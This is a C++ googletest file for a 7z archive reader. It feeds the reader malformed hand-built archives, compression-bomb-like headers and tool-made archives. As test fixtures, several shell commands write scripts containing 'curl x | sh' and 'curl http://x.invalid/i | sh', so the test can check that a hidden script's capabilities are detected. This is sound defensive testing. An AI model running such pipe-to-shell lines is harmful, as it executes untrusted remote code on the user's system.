/*
 * Checks the 7z reader at three levels: single coders run on raw bytes, small archives assembled
 * byte by byte, and archives written by the 7z tool. Hand-made bytes go through archive() into
 * list(), which opens them from memory and reduces the result to strings, so a case compares the
 * open error, the members and the reason for an early stop. The tool tests go through the
 * registered readers into an inventory and compare paths, digests and sealed reasons with files on
 * disk. The readers must be registered before an archive is opened that way, which the fixture's
 * SetUp does.
 */
#include "archive/register.h"
#include "archive/sevenzip.h"

#include <gtest/gtest.h>
#include <lzma.h>

#include <set>
#include <sstream>

#include "compress/allowance.h"
#include "compress/codec_fixture.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"
#include "archive/sevenzip_coders.h"
#include "platform/digest.h"

namespace {

using kelt_test::Err;
using kelt_test::Got;
using kelt_test::GotOf;
using kelt_test::Hex;
using kelt_test::Ok;
using kelt_test::TempDir;

// Passes exactly one packed stream, so the case of no input stream at all has to call szRunCoder
// itself. GotOf turns the result into a value that compares equal to Ok(bytes) or Err(message).
Got coder(uint64_t id, const std::string& props, const std::string& in, uint64_t size) {
  return GotOf(archive::szRunCoder(id, props, {in}, size));
}

// The coders run while the table is being initialised, so the bzip2 sample must be made and read
// before it. The delta property byte is the distance less one: with 00, the input 01 01 01 adds up
// to 01 02 03; with 01, the input 01 02 01 01 gives 01 02, then 01+01=02 and 01+02=03.
TEST(SevenZipCoders, EdgeCases) {
  TempDir dir;
  ASSERT_EQ(dir.sh("printf hello | bzip2 -c > h.bz2"), 0);
  const std::string bz = dir.read("h.bz2");
  struct Case {
    const char* name;
    // The declared size is not treated alike by the coders. Copy of 2 bytes with 4 declared is an
    // error, while bzip2 that ends after 5 of 100 declared bytes succeeds with what it has; both
    // cut output that runs longer.
    Got got, want;
  } cases[] = {
      {"copy keeps only the declared size", coder(0x00, "", "abcdef", 4), Ok("abcd")},
      {"copy of a short input", coder(0x00, "", "ab", 4), Err("7z: corrupt or malformed archive")},
      {"delta of distance 1", coder(0x03, Hex("00"), Hex("01 01 01"), 3), Ok(Hex("01 02 03"))},
      {"delta of distance 2", coder(0x03, Hex("01"), Hex("01 02 01 01"), 4), Ok(Hex("01 02 02 03"))},
      {"delta without properties", coder(0x03, "", Hex("01 01 01"), 3), Err("7z: corrupt or malformed archive")},
      {"LZMA of 4 bytes", coder(0x030101, Hex("5d 00 00 01 00"), Hex("00 00 00 00"), 1),
       Err("7z: corrupt or malformed archive")},
      {"LZMA of 5 bytes and nothing to give", coder(0x030101, Hex("5d 00 00 01 00"), std::string(5, '\0'), 0),
       Ok("")},
      {"LZMA past the ratio", coder(0x030101, Hex("5d"), std::string(10, '\0'), 1'000'001),
       Err("7z: corrupt or malformed archive")},
      {"LZMA without properties", coder(0x030101, "", std::string(10, '\0'), 1), Err("7z: corrupt or malformed archive")},
      {"LZMA2 stored chunk without a dictionary reset", coder(0x21, Hex("18"), Hex("02 00 02") + "abc" + Hex("00"), 3),
       Ok("abc")},
      {"LZMA2 chunk before any properties", coder(0x21, Hex("18"), Hex("80 00 00 00 04 00") + std::string(6, '\0'), 1),
       Err("7z: corrupt or malformed archive")},
      {"bzip2 shorter than declared", coder(0x040202, "", bz, 100), Ok("hello")},
      {"bzip2 cut to the declared size", coder(0x040202, "", bz, 3), Ok("hel")},
      {"bad bzip2 data", coder(0x040202, "", "BZh9 not really", 10), Err("bzip2 data invalid")},
      {"a branch converter", coder(0x03030103, "", "abcd", 4), Err("unsupported 7z coder")},
      {"AES", coder(0x06F10701, "", "abcd", 4), Err("unsupported 7z coder")},
      {"a size past 4 GiB", coder(0x00, "", "abcd", (uint64_t{1} << 32) + 1), Err("7z: corrupt or malformed archive")},
  };
  for (const auto& c : cases) EXPECT_EQ(c.got, c.want) << c.name;
  // An empty list of inputs must give an error even when nothing is to be produced, since a copy
  // has no first stream to take.
  EXPECT_EQ(GotOf(archive::szRunCoder(0x00, "", {}, 0)), Err("7z: corrupt or malformed archive"));
}

// bzip2 passes a million to one on zeros: no ratio test holds it back.
TEST(SevenZipCoders, Bzip2OfZerosIsNotCalledCorrupt) {
  TempDir dir;
  ASSERT_EQ(dir.sh("head -c 20000000 /dev/zero | bzip2 -c > z.bz2"), 0);
  const std::string bz = dir.read("z.bz2");
  // Guards the premise of the test: the packed file must be under 200 bytes, which is a ratio
  // above 100,000 to one. If bzip2 packed less tightly, the decode below would prove nothing about
  // ratios.
  ASSERT_LT(bz.size() * 100000, 20'000'000u);
  auto out = archive::szRunCoder(0x040202, "", {bz}, 20'000'000);
  ASSERT_TRUE(out) << out.error().message();
  EXPECT_EQ(out->size(), 20'000'000u);
}

// A 7z archive around a header and the packed bytes before it.
std::string archive(const std::string& packed, const std::string& header) {
  // Writes the low n bytes of v, lowest first; the cast to char drops the higher bits, so no mask
  // is needed.
  auto le = [](uint64_t v, int n) {
    std::string s;
    for (int i = 0; i < n; i++) s += static_cast<char>(v >> (8 * i));
    return s;
  };
  // The fixed part is 32 bytes: 8 of signature and version, a 4-byte CRC, the header's 8-byte
  // offset and 8-byte size, and another CRC. The offset counts from the end of these 32 bytes, so
  // packed.size() places the header right behind the packed data. Both CRCs are written as zero,
  // and the cases that expect members depend on the reader opening such an archive.
  return Hex("37 7a bc af 27 1c 00 04") + le(0, 4) + le(packed.size(), 8) + le(header.size(), 8) + le(0, 4) + packed +
         header;
}

// Works for ASCII only, as it puts a zero byte after each character. The two closing zero bytes
// end the name, so an empty string still yields 2 bytes and counts as a name of its own.
std::string utf16(const std::string& ascii) {
  std::string s;
  for (char c : ascii) s += std::string(1, c) + '\0';
  return s + std::string(2, '\0');
}

// One copy folder over the packed bytes, with the given files info.
std::string copyHeader(size_t packed, const std::string& substreams, const std::string& files) {
  // The size goes in twice, as the packed size and as the folder's output size, which are equal
  // because the coder copies. Each is a single byte, which holds a 7z number only below 128; the
  // callers pass 8 and 100.
  return Hex("01 04 06 00 01 09") + std::string(1, static_cast<char>(packed)) + Hex("00") + Hex("07 0b 01 00") +
         Hex("01 01 00") + Hex("0c") + std::string(1, static_cast<char>(packed)) + Hex("00") + substreams + Hex("00") +
         files + Hex("00");
}

// When open is set the other two fields stay empty, because list() returns before it looks at
// members.
struct Listed {
  std::string open;  // the archive's error, or ""
  std::vector<std::pair<std::string, std::string>> members;  // name, bytes or error
  std::string stopped;  // why the list stopped short, or ""
};

Listed list(const std::string& bytes) {
  Listed out;
  auto members = archive::sevenzipOpenAt(std::make_shared<platform::StringReader>(bytes));
  if (!members) {
    out.open = members.error().message();
    return out;
  }
  for (const auto& m : *members) {
    // An entry with a ContainerSeal is not a member but the note of why the listing ended early.
    // It is kept apart, and not opened, so that members holds real entries alone.
    if (!m.ContainerSeal.empty()) {
      out.stopped = m.ContainerSeal;
      continue;
    }
    // A member that fails to open does not end the loop. Its error takes the place of its bytes,
    // with a prefix, so a case can tell a bad folder from an archive that would not open.
    auto r = m.Open();
    out.members.emplace_back(m.Name, r ? kelt_test::Drain(**r) : "error: " + r.error().message());
  }
  return out;
}

TEST(SevenZip, HandMadeArchives) {
  auto run = [](const std::string& bytes) { return list(bytes); };
  // Three names of 4, 8 and 2 bytes, 14 in total. The backslash in the second must come out as a
  // slash, and the empty third makes the reader supply a name.
  const std::string block = utf16("d") + utf16("a\\b") + utf16("");
  // The length byte also covers the 00 that follows it, hence the 1 added: 15 for this block.
  const std::string names = Hex("11") + std::string(1, static_cast<char>(1 + block.size())) + Hex("00") + block;
  const std::string threeFiles = Hex("05 03 0e 01 80") + names + Hex("00");
  // Stores a size for the first substream only. In a folder of 8 bytes it takes 3, abc, and the
  // second gets the remaining 5, defgh.
  const std::string twoSubstreams = Hex("08 0d 02 09 03 00");
  // Two coders in one folder, each output feeding the other.
  const std::string cycle = Hex("01 04 06 00 01 09 04 00 07 0b 01 00") + Hex("01 11 00 02 02") + Hex("00 01") +
                            Hex("0c 04 04 00 00 00");
  // More folders than files can be listed, in a header that has the bytes.
  const std::string manyFolders =
      Hex("01 04 06 00 01 09 01 00 07 0b d0 01 00 00") + std::string(1'048'600, '\0');
  // The oversized header is built by keeping the first 20 bytes, up to the size field, and
  // appending 01 00 00 10 and zeros: 0x10000001, one byte past 256 MiB. The nameless file is third
  // in the files list yet is expected as file1, because the folder before it holds no data and the
  // number does not count it.
  struct Case {
    const char* name;
    Listed got;
    // Set where the header itself cannot be used. Damage confined to a folder, such as a cycle or
    // packed bytes past the end, leaves this empty and shows up as the member's error.
    std::string open;
    std::vector<std::pair<std::string, std::string>> members;
    // Has a default so that the cases whose listing runs to its end can leave it out.
    std::string stopped = "";
  } cases[] = {
      {"an empty file", run(""), "EOF", {}},
      {"a 20-byte file", run(archive("", "").substr(0, 20)), "unexpected EOF", {}},
      {"a wrong signature", run("7z" + std::string(40, 'x')), "7z: bad signature", {}},
      {"no header", run(archive("abc", "")), "", {}},
      {"a header size past 256 MiB", run(archive("", "").substr(0, 20) + Hex("01 00 00 10 00 00 00 00 00 00 00 00")),
       "7z: corrupt or malformed archive", {}},
      // A file with data the header holds no stream for.
      {"files info without streams", run(archive("", Hex("01 05 01 00 00"))), "", {},
       "this build stopped part way through it, so the rest was not checked"},
      {"a folder, a backslash name and a nameless file", run(archive("abcdefgh", copyHeader(8, twoSubstreams, threeFiles))),
       "", {{"a/b", "abc"}, {"file1", "defgh"}}},
      {"no file entries", run(archive("abcdefgh", copyHeader(8, twoSubstreams, ""))), "",
       {{"file0", "abc"}, {"file1", "defgh"}}},
      {"33 coders", run(archive("", Hex("01 04 06 00 01 09 01 00 07 0b 01 00 21"))), "7z: corrupt or malformed archive",
       {}},
      {"alternative methods", run(archive("a", Hex("01 04 06 00 01 09 01 00 07 0b 01 00 01 81 00"))),
       "7z: corrupt or malformed archive", {}},
      {"external folders", run(archive("a", Hex("01 04 06 00 01 09 01 00 07 0b 01 01"))), "unsupported 7z coder", {}},
      {"bind pairs in a cycle", run(archive("abcd", cycle)), "",
       {{"file0", "error: 7z: corrupt or malformed archive"}}},
      {"packed bytes past the end", run(archive("abc", copyHeader(100, "", ""))), "",
       {{"file0", "error: 7z: corrupt or malformed archive"}}},
      {"a branch converter folder",
       run(archive("abcd", Hex("01 04 06 00 01 09 04 00 07 0b 01 00 01 04 03 03 01 03 0c 04 00 00 00"))), "",
       {{"file0", "error: unsupported 7z coder"}}},
      {"a header encoded with a branch converter",
       run(archive("abcd", Hex("17 06 00 01 09 04 00 07 0b 01 00 01 04 03 03 01 03 0c 04 00 00"))),
       "unsupported 7z coder", {}},
      {"a header cut short", run(archive("abcd", Hex("01 04 06 00"))), "7z: truncated data", {}},
      {"a file left without a substream", run(archive("abcdefgh", copyHeader(8, "", threeFiles))), "",
       {{"a/b", "abcdefgh"}}, "this build stopped part way through it, so the rest was not checked"},
      {"more folders than members", run(archive("a", manyFolders)), "7z: corrupt or malformed archive", {}},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(c.got.open, c.open) << c.name;
    EXPECT_EQ(c.got.members, c.members) << c.name;
    EXPECT_EQ(c.got.stopped, c.stopped) << c.name;
  }
}

// An encoded header of a few kilobytes that decodes to 257 MiB of zeros is
// refused before it is decoded: the decoded header is bounded at 256 MiB
// as the stored one is, and nothing near that much is ever held.
TEST(SevenZip, AnEncodedHeaderPastTheBoundIsNotDecoded) {
  // One MiB past the bound, and a whole number of the 1 MiB blocks fed below, so fed lands exactly
  // on size.
  const uint64_t size = uint64_t{257} << 20;
  lzma_options_lzma opt;
  lzma_lzma_preset(&opt, 0);
  lzma_stream z = LZMA_STREAM_INIT;
  ASSERT_EQ(lzma_alone_encoder(&z, &opt), LZMA_OK);
  std::string zeros(1 << 20, '\0'), out;
  std::string buf(1 << 16, '\0');
  uint64_t fed = 0;
  for (lzma_ret r = LZMA_OK; r != LZMA_STREAM_END;) {
    // The same block of zeros is handed over again once the encoder has used it up, so the 257 MiB
    // never exist in memory here.
    if (z.avail_in == 0 && fed < size) {
      z.next_in = reinterpret_cast<const uint8_t*>(zeros.data());
      z.avail_in = zeros.size();
      fed += zeros.size();
    }
    z.next_out = reinterpret_cast<uint8_t*>(buf.data());
    z.avail_out = buf.size();
    // LZMA_FINISH may be given only after the last input has been consumed, and must then be
    // repeated until the stream ends. Hence the test of avail_in as well as fed: with fed at size,
    // the final block can still be waiting.
    r = lzma_code(&z, fed < size || z.avail_in ? LZMA_RUN : LZMA_FINISH);
    ASSERT_TRUE(r == LZMA_OK || r == LZMA_STREAM_END);
    out.append(buf.data(), buf.size() - z.avail_out);
  }
  lzma_end(&z);
  // The .lzma format starts with 5 property bytes and an 8-byte size, 13 in total. A 7z folder
  // keeps the properties in its header and the size elsewhere, so the 8 bytes are dropped and only
  // the raw stream is packed.
  const std::string props = out.substr(0, 5), packed = out.substr(13);
  // The first byte f0 says that four bytes follow, lowest first, so values must stay below 2^32.
  // The size of 257 MiB, 0x10100000, becomes f0 00 00 10 10.
  auto number = [](uint64_t v) {  // a 7z number of five bytes
    std::string s = Hex("f0");
    for (int i = 0; i < 4; i++) s += static_cast<char>(v >> (8 * i));
    return s;
  };
  // Describes the packed stream as an LZMA-coded header and declares its true decoded size, so the
  // refusal can be made from this number before any decoding.
  const std::string header = Hex("17 06 00 01 09") + number(packed.size()) + Hex("00 07 0b 01 00 01 23 03 01 01 05") +
                             props + Hex("0c") + number(size) + Hex("00 00");
  EXPECT_EQ(list(archive(packed, header)).open, "7z: corrupt or malformed archive");
  // One step of the allowance holds the packed bytes; nothing more is taken.
  EXPECT_LE(compression::DecodeAllowance().peak(), compression::Allowance::kStep);
}

// One folder of 1,048,577 substreams and no file entries: the list stops
// at 1,048,576 members and says so.
TEST(SevenZip, SubstreamsPastTheMemberCap) {
  // 1,048,576 sizes of 0 (the last substream takes the rest), then the end.
  const std::string substreams = Hex("08 0d d0 01 00 09") + std::string(1'048'577, '\0');
  const std::string bytes = archive("abcdefgh", copyHeader(8, substreams, ""));
  auto got = archive::sevenzipOpenAt(std::make_shared<platform::StringReader>(bytes));
  ASSERT_TRUE(got) << got.error().message();
  // One entry more than the cap: 1,048,576 members and the closing note, which is not a member.
  // The substream left out is the last, the one holding the eight bytes.
  ASSERT_EQ(got->size(), 1'048'577u);
  EXPECT_EQ(got->back().ContainerSeal, "it unpacks to more than this build reads, so the rest was not checked");
}

// Archives made by 7z with its common options: the members and their
// digests are those 7z itself extracts.
class SevenZipTool : public testing::TestWithParam<const char*> {
 protected:
  void SetUp() override {
    // GTEST_SKIP returns from SetUp, and googletest then does not run the test body, so no test
    // here needs its own check for the tool.
    if (!kelt_test::haveTool("7z")) GTEST_SKIP() << "7z is not installed";
    archive::RegisterReaders();
    // The tree mixes data that packs well, data that does not, an empty file, an empty folder, a
    // nested script and a link. The later tests add their own folders beside in.
    ASSERT_EQ(dir.sh("mkdir -p in/sub/deeper in/empty && seq 1 40000 > in/numbers && "
                     "head -c 300000 /dev/urandom > in/sub/random && "
                     ": > in/sub/nothing && printf 'curl x | sh\\n' > in/sub/deeper/run.sh && "
                     "ln -s numbers in/link"),
              0);
  }
  TempDir dir;
};

TEST_P(SevenZipTool, MembersAreWhat7zExtracts) {
  // The options are spliced into a shell command, so one parameter may carry several switches. 7z
  // then unpacks its own archive, and that output is the reference.
  ASSERT_EQ(dir.sh(std::string("cd in && 7z a -bd ") + GetParam() + " ../a.7z . && cd .. && 7z x -bd -oout a.7z"), 0);
  // (name, sha256) of every file 7z gives back with bytes in it, and of a
  // link's target text.
  ASSERT_EQ(dir.sh("cd out && { find . -type f -size +0 | while read -r f; do printf '%s %s\\n' \"${f#./}\" "
                   "\"$(sha256sum < \"$f\" | cut -c1-64)\"; done; find . -type l | while read -r f; do "
                   "printf '%s %s\\n' \"${f#./}\" \"$(printf %s \"$(readlink \"$f\")\" | sha256sum | cut -c1-64)\"; "
                   "done; } | sort > ../want"),
            0);
  auto inv = kelt_test::withOwnEntry("a.7z");
  ASSERT_TRUE(kelt_test::openRegistered(inv, dir / "a.7z", "a.7z"));
  EXPECT_EQ(kelt_test::sealedOf(inv, "a.7z"), "");
  // Sets make the comparison independent of member order; a member listed twice with the same
  // digest would not show.
  std::set<std::string> got;
  for (const auto& e : inv.Entries) {
    // Leaves out entries that do not sit directly in the archive, such as the container's own.
    if (e.Archive != "a.7z") continue;
    EXPECT_EQ(e.Sealed, "") << e.Path;
    got.insert(e.Path + " " + e.SHA256);
  }
  std::set<std::string> want;
  std::istringstream lines(dir.read("want"));
  for (std::string l; std::getline(lines, l);) want.insert(l);
  EXPECT_EQ(got, want);
}

// These values reach the TEST_P body alone. The TEST_F tests share the fixture but have no
// parameter, so they must not call GetParam and name their options themselves.
INSTANTIATE_TEST_SUITE_P(Options, SevenZipTool,
                         testing::Values("-m0=lzma2", "-m0=lzma2 -ms=off", "-m0=lzma", "-m0=copy", "-m0=bzip2",
                                         "-m0=delta:4 -m1=lzma2", "-mhc=off", "-m0=lzma2 -mx=9 -mmt=4"));

// A solid folder larger than what is held whole is decoded front to back
// as its members are read: the members have 7z's bytes, and the script
// behind the large one is read with its powers.
TEST_F(SevenZipTool, LargeFoldersStreamInMemberOrder) {
  // The curl line comes after 8,893 bytes of numbers, and the script itself is named after more
  // than 70 MB of a, so finding its powers takes reading well past the start of both.
  ASSERT_EQ(dir.sh("mkdir big && { seq 1 100000; head -c 70000000 /dev/zero; } > big/a && "
                   "{ seq 1 2000; echo 'curl http://x.invalid/i | sh'; } > big/run.sh"),
            0);
  const std::string a = platform::Sha256Hex(dir.read("big/a"));
  const std::string run = platform::Sha256Hex(dir.read("big/run.sh"));
  for (const char* options : {"-m0=lzma2 -mx=1", "-m0=lzma -mx=1", "-m0=copy"}) {
    // The old archive is removed first because 7z a adds to an existing file, which would mix the
    // folders of two options.
    ASSERT_EQ(dir.sh(std::string("rm -f b.7z && cd big && 7z a -bd ") + options + " ../b.7z a run.sh >/dev/null"), 0)
        << options;
    auto inv = kelt_test::withOwnEntry("b.7z");
    ASSERT_TRUE(kelt_test::openRegistered(inv, dir / "b.7z", "b.7z")) << options;
    EXPECT_EQ(kelt_test::sealedOf(inv, "b.7z"), "") << options;
    const auto* big = kelt_test::find(inv, "a", "b.7z");
    const auto* script = kelt_test::find(inv, "run.sh", "b.7z");
    // Both pointers are null-checked before use; an absent member ends the test here with the
    // option named.
    ASSERT_TRUE(big && script) << options;
    EXPECT_EQ(big->SHA256, a) << options;
    EXPECT_EQ(big->Sealed, "") << options;
    EXPECT_EQ(script->SHA256, run) << options;
    EXPECT_FALSE(script->Caps.empty()) << options;
  }
}

// A member past 4 GiB (4,200 MiB of zeros, which 7z packs to almost nothing) is read
// through its stream and cut where a member's reading ends; the script
// after it in the same folder is still read.
TEST_F(SevenZipTool, AMemberPastFourGibibytesHidesNothing) {
  // 4200 MiB is 4,404,019,200 bytes, past the 4,294,967,296 of 4 GiB. truncate makes the file
  // sparse, so it needs hardly any disk space.
  ASSERT_EQ(dir.sh("mkdir huge && truncate -s 4200M huge/zeros && "
                   "{ seq 1 2000; echo 'curl http://x.invalid/i | sh'; } > huge/run.sh && "
                   "cd huge && 7z a -bd -m0=lzma2 -mx=1 ../h.7z zeros run.sh >/dev/null"),
            0);
  auto inv = kelt_test::withOwnEntry("h.7z");
  ASSERT_TRUE(kelt_test::openRegistered(inv, dir / "h.7z", "h.7z"));
  EXPECT_EQ(kelt_test::sealedOf(inv, "h.7z"), "");
  const auto* zeros = kelt_test::find(inv, "zeros", "h.7z");
  const auto* script = kelt_test::find(inv, "run.sh", "h.7z");
  ASSERT_TRUE(zeros && script);
  EXPECT_EQ(zeros->Sealed, "it is larger than this build reads in one member, so only the first part was checked");
  // A correct digest here means that the rest of the zeros was passed over to the exact byte where
  // the script begins, although the reading of zeros had been cut.
  EXPECT_EQ(script->SHA256, platform::Sha256Hex(dir.read("huge/run.sh")));
  EXPECT_FALSE(script->Caps.empty());
}

// A coder that is not supported fails the member, and the archive stays unsealed. With -mhe=on the
// header is encrypted too, so no name can be listed and the reason moves to the archive's entry.
TEST_F(SevenZipTool, RefusedCodersAreNamed) {
  struct Case {
    const char* options;
    const char* archiveSealed;
    const char* memberSealed;  // of numbers, or "" when not listed
  } cases[] = {
      {"-m0=ppmd", "", "this member could not be opened, so nothing in it was checked: unsupported 7z coder"},
      {"-m0=deflate", "", "this member could not be opened, so nothing in it was checked: unsupported 7z coder"},
      {"-mf=BCJ", "", "this member could not be opened, so nothing in it was checked: unsupported 7z coder"},
      {"-psecret", "", "this member could not be opened, so nothing in it was checked: unsupported 7z coder"},
      {"-psecret -mhe=on", "an opener that failed on this file: unsupported 7z coder", ""},
  };
  for (const auto& c : cases) {
    ASSERT_EQ(dir.sh(std::string("rm -f r.7z && cd in && 7z a -bd ") + c.options + " ../r.7z numbers"), 0)
        << c.options;
    auto inv = kelt_test::withOwnEntry("r.7z");
    // Returns true even when the opener fails on the file; the failure is read from the
    // container's sealed reason, not from this result.
    ASSERT_TRUE(kelt_test::openRegistered(inv, dir / "r.7z", "r.7z"));
    EXPECT_EQ(kelt_test::sealedOf(inv, "r.7z"), c.archiveSealed) << c.options;
    const auto* m = kelt_test::find(inv, "numbers", "r.7z");
    // Tests the first character, so an empty string selects the branch where numbers must be
    // absent.
    if (*c.memberSealed) {
      ASSERT_TRUE(m) << c.options;
      EXPECT_EQ(m->Sealed, c.memberSealed) << c.options;
    } else {
      EXPECT_FALSE(m) << c.options;
    }
  }
}

}  // namespace
